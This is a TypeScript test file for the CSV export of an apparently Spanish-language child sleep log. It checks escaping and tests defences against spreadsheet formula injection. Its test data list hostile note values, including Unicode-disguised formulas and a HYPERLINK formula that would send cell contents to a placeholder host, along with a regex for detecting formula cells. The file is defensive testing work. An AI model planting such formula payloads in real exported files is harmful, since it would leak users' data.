import { parse } from 'csv-parse/sync';
import { describe, expect, it } from 'vitest';
import { csvField, csvText, decimalComma } from './csvText';

describe('the CSV writer', () => {
  it.each([
    ['plain', 'Durmió bien 😴', 'Durmió bien 😴'],
    ['a semicolon', 'tos; fiebre', '"tos; fiebre"'],
    ['a comma', 'tos, fiebre', '"tos, fiebre"'],
    ['a decimal comma', '10,5', '"10,5"'],
    ['a tab', 'tos\tfiebre', '"tos\tfiebre"'],
    ['double quotes', 'dijo "mamá"', '"dijo ""mamá"""'],
    ['a line break', 'tos\nluego durmió', '"tos\nluego durmió"'],
    ['a carriage return', 'a\r\nb', '"a\r\nb"'],
    ['spaces around', ' despacio ', '" despacio "'],
    ['a formula', '=HYPERLINK("x")', '"\'=HYPERLINK(""x"")"'],
    ['a leading minus', '-2 despertares', "'-2 despertares"],
    ['a formula behind a space', ' =1+1', "' =1+1"],
    ['a full-width equals sign', '＝1+1', "'＝1+1"],
    ['a formula after a comma', 'Dormía bien,=1+1', '"Dormía bien,\'=1+1"'],
    ['a minus inside a word', 'medio-dormido, 2-3 veces', '"medio-dormido, 2-3 veces"'],
    ['empty', '', ''],
  ])('writes a field with %s', (_what, value, written) => {
    expect(csvField(value)).toBe(written);
  });

  it('starts with a byte-order mark and ends every row, the header first', () => {
    const text = csvText(
      ['Fecha', 'Notas'],
      [
        ['2026-12-20', 'a;b'],
        ['2026-12-21', ''],
      ],
    );
    expect(text).toBe('\uFEFFFecha;Notas\r\n2026-12-20;"a;b"\r\n2026-12-21;\r\n');
  });

  it('writes decimals with a comma, and nothing for a missing number', () => {
    // 10.25 is exact in binary, and `toFixed` takes the higher neighbour on a tie.
    expect(decimalComma(10.25)).toBe('10,3');
    expect(decimalComma(9)).toBe('9,0');
    expect(decimalComma(null)).toBe('');
  });
});

/** Notes a parent could type, or paste, that a spreadsheet would otherwise run or split. */
const HOSTILE_NOTES = [
  '=1+1',
  '+SUM(A1:A9)',
  '-2+3',
  '@SUM(1,1)',
  '=HYPERLINK("http://ejemplo.invalid/?d="&A1,"ver")',
  ' =1+1',
  '\u00A0=1+1',
  '\u200B=1+1',
  '\u3000+1',
  '\t=1+1',
  '\r=1+1',
  '＝1+1',
  '＋1',
  '－1',
  '＠SUM(1)',
  '﹦1+1',
  'Dormía bien,=1+1',
  'Dormía bien, =1+1,',
  'Dormía bien;=1+1',
  'bien\t@SUM(1)',
  'tos\n=1+1',
  'tos\r\n+1',
  'a,"=1+1"',
  'a,\u00A0"+1"',
  '"=1+1"',
  '10,0',
  ' despacio ',
];

const HEADER = ['Fecha', 'Horas de sueño', 'Notas'];
const ROWS = HOSTILE_NOTES.map((note, i) => [
  `${String(i + 1).padStart(2, '0')}/12/2026`,
  '10,5',
  note,
]);
const TEXT = csvText(HEADER, ROWS);

/** A cell a spreadsheet would run: its first character past blanks and quotes starts a formula. */
const FORMULA_CELL =
  /^[\s\u200B-\u200D\u2060\u180E"]*[=+\-@\uFF1D\uFF0B\uFF0D\uFF20\uFE66\uFE62\uFE63\uFE6B]/;

describe('a file of hostile notes, read back by a CSV parser', () => {
  for (const [reading, delimiter] of [
    ['with semicolons, as written', ';'],
    ['with semicolons, commas and tabs at once', [';', ',', '\t']],
  ] as const) {
    it(`${reading}: every row and field whole, and only an apostrophe added`, () => {
      const records: string[][] = parse(TEXT, { delimiter: [...delimiter], bom: true });
      expect(records).toHaveLength(ROWS.length + 1);
      expect(records[0]).toEqual(HEADER);
      records.slice(1).forEach((record, i) => {
        expect(record).toHaveLength(HEADER.length);
        expect(record.slice(0, 2)).toEqual(ROWS[i].slice(0, 2));
        expect(record[2].replaceAll("'", '')).toBe(HOSTILE_NOTES[i]);
        expect(record[2], JSON.stringify(HOSTILE_NOTES[i])).not.toMatch(FORMULA_CELL);
      });
    });
  }

  for (const [reading, delimiter] of [
    ['with commas only, as spreadsheets in other languages do', ','],
    ['with tabs only', '\t'],
  ] as const) {
    it(`${reading}: lines fall apart, but no cell is a formula`, () => {
      const records: string[][] = parse(TEXT, {
        delimiter,
        bom: true,
        relax_quotes: true,
        relax_column_count: true,
      });
      const cells = records.flat();
      expect(cells.length).toBeGreaterThan(ROWS.length);
      expect(cells.filter((cell) => FORMULA_CELL.test(cell))).toEqual([]);
    });
  }

  it('written with quoting alone (the fault), the same notes give formula cells', () => {
    // The writer as it was: quotes for semicolons, quotes and line breaks; an apostrophe only
    // before =, +, - or @ as the very first character.
    const quotedOnly = (value: string) => {
      const safe = /^[=+\-@\t\r]/.test(value) ? `'${value}` : value;
      return /[;"\r\n]|^\s|\s$/.test(safe) ? `"${safe.replace(/"/g, '""')}"` : safe;
    };
    const text = [HEADER, ...ROWS].map((row) => row.map(quotedOnly).join(';')).join('\r\n');
    for (const delimiter of [';', ',', '\t']) {
      const cells: string[] = parse(text, {
        delimiter,
        relax_quotes: true,
        relax_column_count: true,
      }).flat();
      expect(cells.filter((cell) => FORMULA_CELL.test(cell)).length, delimiter).toBeGreaterThan(0);
    }
  });
});
